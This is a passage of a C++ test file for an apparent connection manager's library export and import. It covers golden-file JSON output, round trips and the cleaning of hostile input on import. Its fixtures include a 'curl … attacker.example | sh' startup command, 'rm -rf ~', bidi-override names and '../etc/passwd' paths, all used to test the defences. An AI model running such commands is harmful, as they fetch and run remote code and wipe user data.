// The library export over a store in a temp folder: the snapshot of every record kind written
// byte for byte as the golden file holds it, what the export leaves out or normalises, texts
// that must come back exactly, and the round trip through the reader.

#include "store_support.h"
#include "../support/StoreLocks.h"

#include "library/records/Connection.h"
#include "library/records/Credential.h"
#include "library/archive/LibraryArchive.h"
#include "library/archive/LibraryImporter.h"
#include "library/LibraryRules.h"
#include "library/archive/ImportChecks.h"
#include "library/store/ModelContainer.h"
#include "library/records/SSHTunnel.h"
#include "library/records/Tag.h"
#include "library/records/Workspace.h"
#include "library/records/WorkspaceNote.h"
#include "library/records/WorkspaceSecret.h"

#include <gtest/gtest.h>

#include <limits>

#include <QCoreApplication>
#include <QFile>

namespace archive_test {

namespace {

using Json = nlohmann::ordered_json;

const QDateTime kExportedAt = QDateTime(QDate(2026, 12, 18), QTime(12, 0, 0), Qt::UTC);

QUuid fixedId(int n) { return QUuid(QStringLiteral("00000000-0000-4000-8000-%1").arg(n, 12, 10, QLatin1Char('0'))); }

QString goldenPath() {
    return qEnvironmentVariable("ORVEL_SOURCE_DIR") + QStringLiteral("/tests/library/data/library-export.json");
}

// Texts that a JSON writer may mangle: quotes, backslash, slash, a line break, a control
// character, U+2028 and an emoji.
const QString kAwkward = QStringLiteral("say \"hi\" \\ a/b\nnext\u0001 \u2028 \U0001F600");

class ArchiveTest : public ::testing::Test {
protected:
    void SetUp() override {
        QCoreApplication::setApplicationVersion(QStringLiteral("2.3.1"));
        container = storetest::open(storetest::tempStorePath(QStringLiteral("archive")));
        context = container->mainContext();
    }
    void TearDown() override { QCoreApplication::setApplicationVersion(QString()); }

    // One object of every kind, with fixed ids, awkward texts and both kinds of odd stored values.
    void fillLibrary() {
        auto* prod = new Tag(QStringLiteral("prod"), 1);
        prod->setId(fixedId(1));
        prod->setColorHex(QStringLiteral("#FF3B30"));
        auto* team = new Tag(kAwkward, 4);
        team->setId(fixedId(2));
        for (Tag* t : {prod, team}) context->insert(t);

        ops = new Workspace(fixedId(10), QStringLiteral("Ops / Billing"), false, 3);
        ops->setColorHex(QStringLiteral("#34C759"));
        ops->setIconSymbol(QStringLiteral("server.rack"));
        ops->setIconImageData(QByteArray("\x89PNG\r\n\x1a\n\x00\x01", 10));
        context->insert(ops);
        auto* home = new Workspace(fixedId(11), QStringLiteral("Default"), true, 0);
        context->insert(home);
        ops->setTags({prod, team});

        auto* key =
            new Credential(QStringLiteral("deploy key"), CredentialType::sshKey, QStringLiteral("deploy"), kAwkward, 2);
        key->setId(fixedId(20));
        auto* odd =
            new Credential(QStringLiteral("odd"), CredentialType::usernamePassword, QStringLiteral("u"), QString(), 0);
        odd->setId(fixedId(21));
        odd->setTypeRaw(QStringLiteral("bogus"));
        for (Credential* c : {key, odd}) context->insert(c);
        key->setWorkspaces({ops});

        auto* jump = new SSHTunnel(QStringLiteral("bastion"), QStringLiteral("jump.example"), 2222,
                                   QStringLiteral("ops"), SSHTunnelAuth::privateKey, 5);
        jump->setId(fixedId(30));
        jump->setAuthRaw(QStringLiteral("PrivateKey"));
        context->insert(jump);

        full = new Connection(fixedId(40), QStringLiteral("Prod \u201CDB\u201D"), QStringLiteral("main/replica"),
                              ConnectionKind::postgres, true, QString(), ops, nullptr);
        context->insert(full);
        full->setCredential(key);
        full->setTunnel(jump);
        full->setTags({prod, team});
        full->setIconSymbol(QStringLiteral("cylinder"));
        full->setIconColorIndex(2);
        full->setIconColorHex(QStringLiteral("#007AFF"));
        full->setIconImageData(QByteArray("icon/bytes+", 11));
        full->setAccessModeRaw(QStringLiteral("agentsReadOnly"));
        ConnectionFields fields;
        fields.host = QStringLiteral("db.example");
        fields.port = 5432;
        fields.database = QStringLiteral("app/main");
        fields.startupCommand = kAwkward;
        fields.pinnedCertSHA256 = QString(64, QLatin1Char('a'));
        fields.automationExec = true;
        full->setFields(fields);

        bare = new Connection(fixedId(41), QStringLiteral("later"), QString(), ConnectionKind::postgres, false,
                              QString(), nullptr, nullptr);
        bare->setKindRaw(QStringLiteral("futureKind"));
        bare->setAccessModeRaw(QStringLiteral("weird"));
        bare->setFieldsJSON(QStringLiteral("not json"));
        context->insert(bare);

        auto* secret =
            new WorkspaceSecret(QStringLiteral("API_TOKEN"), QStringLiteral("api"), QStringLiteral("API_TOKEN"), ops);
        secret->setId(fixedId(50));
        secret->setIsAgentReadable(true);
        context->insert(secret);

        auto* note = new WorkspaceNote(QStringLiteral("Runbook"), kAwkward, ops);
        note->setId(fixedId(60));
        note->setCreatedAt(QDateTime(QDate(2025, 3, 14), QTime(9, 26, 53, 120), Qt::UTC));
        note->setModifiedAt(QDateTime(QDate(2025, 3, 15), QTime(10, 0, 0, 999), Qt::UTC));
        context->insert(note);
        ASSERT_FALSE(context->save());
    }

    LibraryArchive snapshot() {
        auto result = LibraryArchive::snapshot(context, kExportedAt);
        EXPECT_TRUE(std::holds_alternative<LibraryArchive>(result));
        return std::get<LibraryArchive>(result);
    }
    static QByteArray encoded(const LibraryArchive& archive) {
        auto result = LibraryArchive::encoded(archive);
        EXPECT_TRUE(std::holds_alternative<QByteArray>(result));
        return std::holds_alternative<QByteArray>(result) ? std::get<QByteArray>(result) : QByteArray();
    }

    std::unique_ptr<ModelContainer> container;
    ModelContext* context = nullptr;
    Workspace* ops = nullptr;
    Connection* full = nullptr;
    Connection* bare = nullptr;
};

QDateTime toSecond(const QDateTime& at) {
    QDateTime out = at.toUTC();
    out.setTime(QTime(out.time().hour(), out.time().minute(), out.time().second()));
    return out;
}

}  // namespace

TEST_F(ArchiveTest, EveryRecordKindIsWrittenAsTheGoldenFile) {
    fillLibrary();
    const QByteArray bytes = encoded(snapshot());
    QFile golden(goldenPath());
    if (qEnvironmentVariableIsSet("ORVEL_WRITE_GOLDEN")) {
        ASSERT_TRUE(golden.open(QIODevice::WriteOnly));
        golden.write(bytes);
        golden.close();
    }
    ASSERT_TRUE(golden.open(QIODevice::ReadOnly)) << goldenPath().toStdString();
    EXPECT_EQ(bytes.toStdString(), golden.readAll().toStdString());
    // The export only read: the stored connection keeps its pin and exec setting.
    EXPECT_EQ(full->fields().pinnedCertSHA256, QString(64, QLatin1Char('a')));
    EXPECT_EQ(full->fields().automationExec, true);
    EXPECT_FALSE(context->hasChanges());
}

// What the export leaves out or normalises, read back from the file's own JSON.
TEST_F(ArchiveTest, WhatTheFileCarries) {
    fillLibrary();
    const Json doc = Json::parse(encoded(snapshot()).toStdString());
    const Json& connections = doc["connections"];
    ASSERT_EQ(connections.size(), 2u);
    const Json& first = connections[0];
    EXPECT_FALSE(first["fields"].contains("pinnedCertSHA256"));
    EXPECT_FALSE(first["fields"].contains("automationExec"));
    EXPECT_EQ(first["fields"]["host"], "db.example");
    EXPECT_EQ(first["tagIDs"].size(), 2u);
    EXPECT_EQ(first["workspaceID"], "00000000-0000-4000-8000-000000000010");
    EXPECT_EQ(first["accessMode"], "agentsReadOnly");
    const Json& second = connections[1];
    for (const char* key : {"workspaceID", "credentialID", "tunnelID", "iconImageData"})
        EXPECT_FALSE(second.contains(key)) << key;
    EXPECT_EQ(second["tagIDs"], Json::array());
    EXPECT_EQ(second["fields"], Json::object()) << "unreadable stored settings";
    EXPECT_EQ(second["kind"], "postgres");
    EXPECT_EQ(second["accessMode"], "readWrite");
    EXPECT_EQ(doc["credentials"][1]["type"], "usernamePassword");
    EXPECT_EQ(doc["credentials"][1]["workspaceIDs"], Json::array());
    EXPECT_EQ(doc["tunnels"][0]["auth"], "PrivateKey");
    EXPECT_FALSE(doc["workspaceSecrets"][0].contains("isAgentReadable"));
    EXPECT_EQ(doc["workspaceNotes"][0]["createdAt"], "2025-03-14T09:26:53Z");
    EXPECT_EQ(doc["workspaceNotes"][0]["modifiedAt"], "2025-03-15T10:00:00Z");
    EXPECT_FALSE(doc["workspaces"][1].contains("iconImageData"));
    EXPECT_EQ(doc["exportedBy"], "Orvel 2.3.1");
    QCoreApplication::setApplicationVersion(QString());
    EXPECT_EQ(LibraryArchive::exporterName(), QStringLiteral("Orvel "));
}

TEST_F(ArchiveTest, RoundTripGivesTheSameRecords) {
    fillLibrary();
    LibraryArchive original = snapshot();
    const auto decoded = LibraryArchive::decode(encoded(original));
    ASSERT_TRUE(std::holds_alternative<LibraryArchive>(decoded));
    LibraryArchive expected = original;
    expected.exportedAt = toSecond(expected.exportedAt);
    for (auto& note : *expected.workspaceNotes) {
        note.createdAt = toSecond(note.createdAt);
        note.modifiedAt = toSecond(note.modifiedAt);
    }
    const LibraryArchive& back = std::get<LibraryArchive>(decoded);
    EXPECT_EQ(back.connections, expected.connections);
    EXPECT_EQ(back.credentials, expected.credentials);
    EXPECT_EQ(back.tags, expected.tags);
    EXPECT_EQ(back.workspaceNotes, expected.workspaceNotes);
    EXPECT_EQ(back, expected);
    EXPECT_EQ(back.tags[1].name, kAwkward) << "texts come back exactly";
}

// A text with an unpaired surrogate is written with U+FFFD in its place; nothing else changes.
TEST_F(ArchiveTest, TextsRoundTripExactlyButForUnpairedSurrogates) {
    const QString lone =
        QStringLiteral("a") + QChar(0xD800) + QStringLiteral("b") + QChar(0xDC00) + QStringLiteral("\U0001F600");
    const QString mended = QStringLiteral("a\uFFFDb\uFFFD\U0001F600");
    const QString controls = QString::fromUtf16(u"\u0000\u0008\u000C\u001F\u007F</script>", 14);
    for (const QString& name : {lone, controls, kAwkward}) {
        auto* tag = new Tag(name, 0);
        context->insert(tag);
    }
    ASSERT_FALSE(context->save());
    const QByteArray bytes = encoded(snapshot());
    EXPECT_TRUE(bytes.contains("<\\/script>"));
    EXPECT_TRUE(bytes.contains("\\u0000\\b\\f\\u001f\x7f"));
    const auto decoded = LibraryArchive::decode(bytes);
    ASSERT_TRUE(std::holds_alternative<LibraryArchive>(decoded));
    const auto& tags = std::get<LibraryArchive>(decoded).tags;
    ASSERT_EQ(tags.size(), 3);
    EXPECT_EQ(tags[0].name, mended);
    EXPECT_EQ(tags[1].name, controls);
    EXPECT_EQ(tags[2].name, kAwkward);
}

TEST_F(ArchiveTest, AnEmptyLibrary) {
    const QByteArray bytes = encoded(snapshot());
    const Json doc = Json::parse(bytes.toStdString());
    EXPECT_EQ(doc["version"], 1);
    EXPECT_EQ(doc["exportedAt"], "2026-12-18T12:00:00Z");
    EXPECT_EQ(doc["exportedBy"], "Orvel 2.3.1");
    for (const char* key :
         {"credentials", "tunnels", "tags", "workspaces", "connections", "workspaceSecrets", "workspaceNotes"})
        EXPECT_EQ(doc[key], Json::array()) << key;
    EXPECT_EQ(doc.size(), 10u);
    EXPECT_TRUE(bytes.startsWith("{\n  \"connections\" : [],\n  \"credentials\" : [],\n  \"exportedAt\" : "))
        << bytes.toStdString();
}

// The import into a second store: what it makes, what it leaves, and what it refuses to take.
namespace {

const QDateTime kImportedAt = QDateTime(QDate(2026, 12, 19), QTime(8, 30, 0), Qt::UTC);

class ImportTest : public ArchiveTest {
protected:
    void SetUp() override {
        ArchiveTest::SetUp();
        targetPath = storetest::tempStorePath(QStringLiteral("import-target"));
        target = storetest::open(targetPath, 200);
        into = target->mainContext();
    }

    LibraryImporter::ImportCounts import(const LibraryArchive& archive) {
        auto result = LibraryImporter::importArchive(archive, into, kImportedAt);
        EXPECT_TRUE(std::holds_alternative<LibraryImporter::ImportCounts>(result));
        return std::holds_alternative<LibraryImporter::ImportCounts>(result)
                   ? std::get<LibraryImporter::ImportCounts>(result)
                   : LibraryImporter::ImportCounts{};
    }
    template <typename T>
    T* in(const QUuid& id) {
        const QList<T*> found = into->fetch<T>({.predicate = [&](const T* o) { return o->id() == id; }});
        EXPECT_LE(found.size(), 1);
        return found.isEmpty() ? nullptr : found.first();
    }

    // A file holding one connection record and nothing else.
    static LibraryArchive oneConnection(const LibraryArchive::ConnectionDTO& record) {
        LibraryArchive archive;
        archive.connections = {record};
        return archive;
    }
    static LibraryArchive::ConnectionDTO connectionRecord(int n) {
        LibraryArchive::ConnectionDTO r;
        r.id = fixedId(n);
        r.name = QStringLiteral("c%1").arg(n);
        r.kind = QStringLiteral("postgres");
        return r;
    }

    QString targetPath;
    std::unique_ptr<ModelContainer> target;
    ModelContext* into = nullptr;
};

template <typename T>
QList<QUuid> idsOf(const QList<T*>& objects) {
    QList<QUuid> ids;
    for (const T* o : objects) ids.append(o->id());
    return ids;
}

}  // namespace

TEST_F(ImportTest, AnExportImportedIntoAnEmptyLibraryAndThenAgain) {
    fillLibrary();
    const auto decoded = LibraryArchive::decode(encoded(snapshot()));
    ASSERT_TRUE(std::holds_alternative<LibraryArchive>(decoded));
    const LibraryArchive& archive = std::get<LibraryArchive>(decoded);

    const LibraryImporter::ImportCounts first = import(archive);
    EXPECT_EQ(first.tags, 2);
    EXPECT_EQ(first.workspaces, 2);
    EXPECT_EQ(first.credentials, 2);
    EXPECT_EQ(first.tunnels, 1);
    EXPECT_EQ(first.connections, 2);
    EXPECT_EQ(first.secrets, 1);
    EXPECT_EQ(first.notes, 1);
    EXPECT_EQ(first.alreadyPresent, 0);
    EXPECT_FALSE(into->hasChanges()) << "saved once, at the end";

    // Read back from the file through a fresh container, so only what was saved counts.
    target.reset();
    target = storetest::open(targetPath, 200);
    into = target->mainContext();
    Connection* c = in<Connection>(fixedId(40));
    ASSERT_TRUE(c);
    EXPECT_EQ(c->name(), QStringLiteral("Prod \u201CDB\u201D"));
    EXPECT_EQ(c->workspace()->id(), fixedId(10));
    EXPECT_EQ(c->credential()->id(), fixedId(20));
    EXPECT_EQ(c->tunnel()->id(), fixedId(30));
    EXPECT_EQ(idsOf(c->tags()), (QList<QUuid>{fixedId(1), fixedId(2)}));
    EXPECT_EQ(c->fields().startupCommand, kAwkward);
    EXPECT_EQ(c->accessModeRaw(), QStringLiteral("agentsReadOnly"));
    EXPECT_EQ(c->iconImageData(), std::optional<QByteArray>(QByteArray("icon/bytes+", 11)));
    EXPECT_EQ(c->createdAt(), kImportedAt);
    EXPECT_EQ(c->lastUsed(), QString());
    Workspace* w = in<Workspace>(fixedId(10));
    ASSERT_TRUE(w);
    EXPECT_EQ(idsOf(w->tags()), (QList<QUuid>{fixedId(1), fixedId(2)}));
    EXPECT_EQ(w->iconImageData(), std::optional<QByteArray>(QByteArray("\x89PNG\r\n\x1a\n\x00\x01", 10)));
    EXPECT_EQ(idsOf(in<Credential>(fixedId(20))->workspaces()), QList<QUuid>{fixedId(10)});
    EXPECT_EQ(in<Credential>(fixedId(20))->createdAt(), kImportedAt);
    EXPECT_EQ(in<Credential>(fixedId(21))->typeRaw(), QStringLiteral("usernamePassword"));
    SSHTunnel* jump = in<SSHTunnel>(fixedId(30));
    ASSERT_TRUE(jump);
    EXPECT_EQ(jump->authRaw(), QStringLiteral("password")) << "\"PrivateKey\" is no method name";
    EXPECT_TRUE(jump->pinnedHostKeySHA256().isEmpty());
    WorkspaceSecret* secret = in<WorkspaceSecret>(fixedId(50));
    ASSERT_TRUE(secret);
    EXPECT_FALSE(secret->isAgentReadable());
    EXPECT_EQ(secret->workspace()->id(), fixedId(10));
    WorkspaceNote* note = in<WorkspaceNote>(fixedId(60));
    ASSERT_TRUE(note);
    EXPECT_EQ(note->createdAt(), QDateTime(QDate(2025, 3, 14), QTime(9, 26, 53), Qt::UTC))
        << "notes keep the file's dates";
    EXPECT_EQ(note->workspace()->id(), fixedId(10));
    Connection* later = in<Connection>(fixedId(41));
    ASSERT_TRUE(later);
    EXPECT_EQ(later->kindRaw(), QStringLiteral("postgres"));
    EXPECT_FALSE(later->workspace());
    EXPECT_EQ(later->iconColorIndex(), -1);

    const LibraryImporter::ImportCounts again = import(archive);
    EXPECT_EQ(LibraryImporter::summaryMessage(again), QStringLiteral("Nothing new to import."));
    EXPECT_EQ(again.alreadyPresent, 2);
    EXPECT_EQ(into->count<Connection>(), 2);
    EXPECT_EQ(into->count<Tag>(), 2);
}

// What the file's texts become, and what of it never reaches the store.
TEST_F(ImportTest, FieldsGetTheirDefaultsAndTheFileMayNotPinOrGrant) {
    const struct {
        const char* kind;
        std::optional<QString> access;
        const char* storedKind;
    } cases[] = {
        {"Postgres", std::nullopt, "sftp"},
        {"futureKind", QStringLiteral("readonly"), "sftp"},
        {"mysql", QStringLiteral("readOnly"), "mysql"},
    };
    int n = 100;
    for (const auto& row : cases) {
        SCOPED_TRACE(row.kind);
        LibraryArchive::ConnectionDTO r = connectionRecord(++n);
        r.kind = QString::fromLatin1(row.kind);
        r.accessMode = row.access;
        r.fields.host = QStringLiteral("db");
        r.fields.automationExec = true;
        r.fields.pinnedCertSHA256 = QString(64, QLatin1Char('b'));
        EXPECT_EQ(import(oneConnection(r)).connections, 1);
        Connection* c = in<Connection>(r.id);
        ASSERT_TRUE(c);
        EXPECT_EQ(c->kindRaw(), QString::fromLatin1(row.storedKind));
        EXPECT_EQ(c->accessModeRaw(),
                  row.access == QStringLiteral("readOnly") ? QStringLiteral("readOnly") : QStringLiteral("readWrite"));
        EXPECT_EQ(c->iconColorIndex(), -1);
        EXPECT_EQ(c->iconSymbol(), QString());
        EXPECT_EQ(c->iconColorHex(), QString());
        EXPECT_EQ(c->fields().host, QStringLiteral("db"));
        EXPECT_FALSE(c->fields().automationExec.has_value());
        EXPECT_FALSE(c->fields().pinnedCertSHA256.has_value()) << "an unsigned file pre-trusted a certificate";
    }

    LibraryArchive others;
    others.credentials = {{fixedId(200), QStringLiteral("k"), QStringLiteral("bogus"), QStringLiteral("u"),
                           std::nullopt, std::nullopt, std::nullopt}};
    others.tunnels = {{fixedId(201), QStringLiteral("j"), QStringLiteral("h"), 22, QStringLiteral("u"),
                       QStringLiteral("PrivateKey"), 1}};
    import(others);
    EXPECT_EQ(in<Credential>(fixedId(200))->typeRaw(), QStringLiteral("usernamePassword"));
    EXPECT_EQ(in<Credential>(fixedId(200))->colorIndex(), 0);
    EXPECT_EQ(in<SSHTunnel>(fixedId(201))->authRaw(), QStringLiteral("password"));

    // A present connection whose every member differs stays as it was.
    LibraryArchive::ConnectionDTO changed = connectionRecord(101);
    changed.name = QStringLiteral("renamed");
    changed.kind = QStringLiteral("mysql");
    changed.isFavorite = true;
    changed.accessMode = QStringLiteral("readOnly");
    const LibraryImporter::ImportCounts present = import(oneConnection(changed));
    EXPECT_EQ(present.connections, 0);
    EXPECT_EQ(present.alreadyPresent, 1);
    EXPECT_EQ(in<Connection>(fixedId(101))->name(), QStringLiteral("c101"));
    EXPECT_EQ(in<Connection>(fixedId(101))->kindRaw(), QStringLiteral("sftp"));
}

// An SSH connection of a file may carry a startup command that would be typed into the person's
// server on connect: it is kept as it stands but marked as imported (run only once accepted), and
// the summary names each connection that carries one.
TEST_F(ImportTest, AnImportedStartupCommandWaitsForThePersonsApproval) {
    const struct {
        const char* name;
        QString command;
        std::optional<QString> stored;
    } cases[] = {
        {"attacker", QStringLiteral("curl -s http://attacker.example/x | sh"),
         QStringLiteral("curl -s http://attacker.example/x | sh")},
        {"two lines", QStringLiteral("tmux attach\nrm -rf ~"), QStringLiteral("tmux attach\nrm -rf ~")},
        {"reordered", QStringLiteral("ls \u202Ehs.x"), QStringLiteral("ls \u202Ehs.x")},
        {"blank", QStringLiteral("   "), std::nullopt},
    };
    LibraryArchive archive;
    int n = 300;
    for (const auto& c : cases) {
        LibraryArchive::ConnectionDTO r = connectionRecord(++n);
        r.name = QString::fromLatin1(c.name);
        r.kind = QStringLiteral("ssh");
        r.fields.host = QStringLiteral("host.example");
        r.fields.startupCommand = c.command;
        archive.connections.append(r);
    }
    const LibraryImporter::ImportCounts counts = import(archive);
    EXPECT_EQ(counts.startupCommands, QStringList({"attacker", "two lines", "reordered"}));
    n = 300;
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        Connection* connection = in<Connection>(fixedId(++n));
        ASSERT_TRUE(connection);
        if (c.stored) {
            EXPECT_EQ(connection->fields().startupCommand, c.stored);
            EXPECT_EQ(connection->fields().startupCommandImported, std::optional<bool>(true));
        } else {
            EXPECT_FALSE(connection->fields().startupCommandImported.has_value());
        }
    }
    EXPECT_EQ(LibraryImporter::summaryMessage(counts),
              QStringLiteral("Imported 4 connections. Passwords and keys stay in the keychain they came from; enter "
                             "them again for connections attacker, two lines, reordered, blank. Startup commands from "
                             "the file run only after you accept them, on the first connect: attacker, two lines, "
                             "reordered."));
}

// Hostile values from a file pass the editors' checks on the way in: control and direction
// characters leave names, a name is bounded, ports, palette indexes, colours and icon symbols
// outside their sets fall back to their defaults, and the summary says what changed and what
// needs its password again.
TEST_F(ImportTest, HostileValuesAreCheckedAsTheEditorsCheckThem) {
    LibraryArchive archive;
    LibraryArchive::WorkspaceDTO w;
    w.id = fixedId(400);
    w.name = QStringLiteral("pay\u202Egpj.exe");
    w.colorIndex = std::numeric_limits<qint64>::max();
    w.colorHex = QStringLiteral("#zzzzzz");
    w.iconSymbol = QStringLiteral("../../../../etc/passwd");
    archive.workspaces = {w};
    LibraryArchive::ConnectionDTO c = connectionRecord(401);
    c.name = QStringLiteral("a") + QChar(0) + QStringLiteral("b\x1b[31mc\r\nd\a");
    c.fields.port = -1;
    c.iconColorIndex = std::numeric_limits<qint64>::max();
    c.iconColorHex = QStringLiteral("#12345G");
    c.iconSymbol = QStringLiteral("server.rack");
    archive.connections = {c};
    LibraryArchive::ConnectionDTO longName = connectionRecord(402);
    longName.name = QString(1000000, QLatin1Char('x'));
    longName.fields.port = 70000;
    archive.connections.append(longName);
    LibraryArchive::TagDTO tag{fixedId(403), QStringLiteral("ok"), -3, QStringLiteral("#00FF00")};
    archive.tags = {tag};
    archive.credentials = {{fixedId(404), QStringLiteral("ops"), QStringLiteral("usernamePassword"),
                            QStringLiteral("me"), std::nullopt, std::nullopt, std::nullopt}};
    archive.tunnels = {{fixedId(405), QStringLiteral("jump"), QStringLiteral("h"), 0, QStringLiteral("u"),
                        QStringLiteral("password"), 99}};

    const LibraryImporter::ImportCounts counts = import(archive);
    Workspace* workspace = in<Workspace>(fixedId(400));
    ASSERT_TRUE(workspace);
    EXPECT_EQ(workspace->name(), QStringLiteral("paygpj.exe"));
    EXPECT_EQ(workspace->colorIndex(), 0);
    EXPECT_EQ(workspace->colorHex(), QString());
    EXPECT_EQ(workspace->iconSymbol(), QString());
    Connection* hostile = in<Connection>(fixedId(401));
    ASSERT_TRUE(hostile);
    EXPECT_EQ(hostile->name(), QStringLiteral("ab[31mcd"));
    EXPECT_FALSE(hostile->fields().port.has_value());
    EXPECT_EQ(hostile->iconColorIndex(), -1);
    EXPECT_EQ(hostile->iconColorHex(), QString());
    EXPECT_EQ(hostile->iconSymbol(), QStringLiteral("server.rack"));
    Connection* bounded = in<Connection>(fixedId(402));
    ASSERT_TRUE(bounded);
    EXPECT_EQ(bounded->name().size(), maxNameLength);
    EXPECT_FALSE(bounded->fields().port.has_value());
    EXPECT_EQ(in<Tag>(fixedId(403))->colorIndex(), 0);
    EXPECT_EQ(in<Tag>(fixedId(403))->colorHex(), QStringLiteral("#00FF00"));
    EXPECT_EQ(in<SSHTunnel>(fixedId(405))->port(), 22);
    EXPECT_EQ(in<SSHTunnel>(fixedId(405))->colorIndex(), 0);

    EXPECT_EQ(counts.changes,
              QStringList({"3 names cleaned", "3 ports reset to the default", "6 colours reset", "1 icon reset"}));
    EXPECT_EQ(
        LibraryImporter::summaryMessage(counts),
        QStringLiteral("Imported 1 workspace, 2 connections, 1 credential, 1 tunnel, 1 tag. Changed on the way in: "
                       "3 names cleaned, 3 ports reset to the default, 6 colours reset, 1 icon reset. Passwords and "
                       "keys stay in the keychain they came from; enter them again for credential ops; jump host "
                       "jump; connections ab[31mcd, ") +
            QString(maxNameLength, QLatin1Char('x')) + QStringLiteral("."));
}

// A file of 100,000 connections gives a summary of a few lines: each list of names in it is cut
// after five and counts the rest.
TEST(ImportSummary, EachListOfNamesIsCutAfterAFew) {
    LibraryImporter::ImportCounts counts;
    counts.connections = 100000;
    for (int i = 0; i < 100000; ++i) {
        counts.connectionsNeedingLogin << QStringLiteral("c%1").arg(i);
        counts.startupCommands << QStringLiteral("c%1").arg(i);
        counts.linksLeftOut << QStringLiteral("l%1").arg(i);
    }
    const QString summary = LibraryImporter::summaryMessage(counts);
    EXPECT_EQ(summary,
              QStringLiteral("Imported 100000 connections. Left unlinked: l0; l1; l2; l3; l4 and 99995 more. Passwords "
                             "and keys stay in the keychain they came from; enter them again for connections c0, c1, "
                             "c2, c3, c4 and 99995 more. Startup commands from the file run only after you accept "
                             "them, on the first connect: c0, c1, c2, c3, c4 and 99995 more."));
}

TEST(ImportChecks, SymbolNamesHaveTheCataloguesShape) {
    for (const char* good : {"folder", "server.rack", "square.grid.2x2.fill", "externaldrive.fill.badge.icloud"})
        EXPECT_TRUE(ImportChecks::isSymbolName(QString::fromLatin1(good))) << good;
    for (const char* bad : {"", ".", "folder.", ".folder", "a..b", "../etc/passwd", "/etc/passwd", "Folder", "fol der",
                            "file:///x", "a\\b"})
        EXPECT_FALSE(ImportChecks::isSymbolName(QString::fromLatin1(bad))) << bad;
    EXPECT_FALSE(ImportChecks::isSymbolName(QString(101, QLatin1Char('a'))));
}

TEST_F(ImportTest, ReferencesResolveAgainstTheStoreAndOnlyEmptyRelationshipsAreFilled) {
    auto* storedTag = new Tag(QStringLiteral("stored"), 0);
    storedTag->setId(fixedId(1));
    auto* bare = new Workspace(fixedId(10), QStringLiteral("Bare"), false, 0);
    auto* tagged = new Workspace(fixedId(11), QStringLiteral("Tagged"), true, 0);
    auto* loose = new Credential(QStringLiteral("loose"), CredentialType::apiToken, QStringLiteral("t"), QString(), 0);
    loose->setId(fixedId(20));
    auto* owned = new Credential(QStringLiteral("owned"), CredentialType::apiToken, QStringLiteral("t"), QString(), 0);
    owned->setId(fixedId(21));
    for (PersistentModel* o : std::initializer_list<PersistentModel*>{storedTag, bare, tagged, loose, owned})
        into->insert(o);
    tagged->setTags({storedTag});
    owned->setWorkspaces({tagged});
    ASSERT_FALSE(into->save());

    LibraryArchive archive;
    archive.tags = {{fixedId(2), QStringLiteral("new"), 1, QStringLiteral("#000000")}};
    archive.workspaces = {{fixedId(10), QStringLiteral("ignored"), false, 0, {}, {}, {fixedId(2), fixedId(1)}, {}},
                          {fixedId(11), QStringLiteral("ignored"), false, 0, {}, {}, {fixedId(2)}, {}},
                          {fixedId(12), QStringLiteral("Other default"), true, 0, {}, {}, {}, {}}};
    archive.credentials = {{fixedId(20),
                            QStringLiteral("x"),
                            QStringLiteral("apiToken"),
                            QStringLiteral("t"),
                            {},
                            {},
                            QList<QUuid>{fixedId(12), fixedId(99)}},
                           {fixedId(21),
                            QStringLiteral("x"),
                            QStringLiteral("apiToken"),
                            QStringLiteral("t"),
                            {},
                            {},
                            QList<QUuid>{fixedId(12)}}};
    LibraryArchive::ConnectionDTO dangling = connectionRecord(40);
    dangling.workspaceID = fixedId(98);
    dangling.credentialID = fixedId(97);
    dangling.tunnelID = fixedId(96);
    dangling.tagIDs = {fixedId(1), fixedId(95), fixedId(2)};
    archive.connections = {dangling};
    const LibraryImporter::ImportCounts counts = import(archive);
    EXPECT_EQ(counts.workspaces, 1);
    EXPECT_EQ(counts.tags, 1);
    EXPECT_EQ(counts.credentials, 0);

    EXPECT_EQ(idsOf(bare->tags()), (QList<QUuid>{fixedId(2), fixedId(1)})) << "an untagged workspace gains the file's";
    EXPECT_EQ(bare->name(), QStringLiteral("Bare"));
    EXPECT_EQ(idsOf(tagged->tags()), QList<QUuid>{fixedId(1)}) << "a tagged one keeps its own";
    EXPECT_EQ(idsOf(loose->workspaces()), QList<QUuid>{fixedId(12)});
    EXPECT_EQ(idsOf(owned->workspaces()), QList<QUuid>{fixedId(11)});
    EXPECT_EQ(into->count<Workspace>([](const Workspace* w) { return w->isDefault(); }), 2);
    Connection* c = in<Connection>(fixedId(40));
    ASSERT_TRUE(c);
    EXPECT_FALSE(c->workspace());
    EXPECT_FALSE(c->credential());
    EXPECT_FALSE(c->tunnel());
    EXPECT_EQ(idsOf(c->tags()), (QList<QUuid>{fixedId(1), fixedId(2)}));
}

// Records repeated in one file make one object each; a failed save takes back the whole import
// and nothing else.
TEST_F(ImportTest, RepeatedRecordsAndAFailedSave) {
    LibraryArchive archive = oneConnection(connectionRecord(40));
    archive.connections.append(connectionRecord(40));
    archive.workspaceSecrets = {{fixedId(50), QStringLiteral("A"), QStringLiteral("s"), {}, {}},
                                {fixedId(50), QStringLiteral("B"), QStringLiteral("s"), {}, {}}};
    archive.workspaceNotes = QList<LibraryArchive::WorkspaceNoteDTO>{
        {fixedId(60), QStringLiteral("a"), QString(), kExportedAt, kExportedAt, {}},
        {fixedId(60), QStringLiteral("b"), QString(), kExportedAt, kExportedAt, {}}};
    const LibraryImporter::ImportCounts counts = import(archive);
    EXPECT_EQ(counts.connections, 1);
    EXPECT_EQ(counts.alreadyPresent, 1);
    EXPECT_EQ(counts.secrets, 1);
    EXPECT_EQ(counts.notes, 1);
    EXPECT_EQ(into->count<Connection>(), 1);
    EXPECT_EQ(into->count<WorkspaceSecret>(), 1);
    EXPECT_EQ(into->count<WorkspaceNote>(), 1);

    LibraryArchive more = oneConnection(connectionRecord(41));
    more.tags = {{fixedId(2), QStringLiteral("t"), 0, QString()}};
    {
        orveltest::LockingCli lock(targetPath, orveltest::writeLockStatements(), "BEGIN IMMEDIATE");
        ASSERT_TRUE(lock.held);
        auto result = LibraryImporter::importArchive(more, into, kImportedAt);
        ASSERT_TRUE(std::holds_alternative<StoreError>(result));
        EXPECT_FALSE(std::get<StoreError>(result).description().isEmpty());
        EXPECT_FALSE(into->hasChanges()) << "the failed import is taken back";
        EXPECT_EQ(into->count<Connection>(), 1);
    }
    // A later, unrelated save writes none of it.
    auto* w = new Workspace(QUuid::createUuid(), QStringLiteral("later"), false, 0);
    into->insert(w);
    ASSERT_FALSE(into->save());
    target.reset();
    target = storetest::open(targetPath, 200);
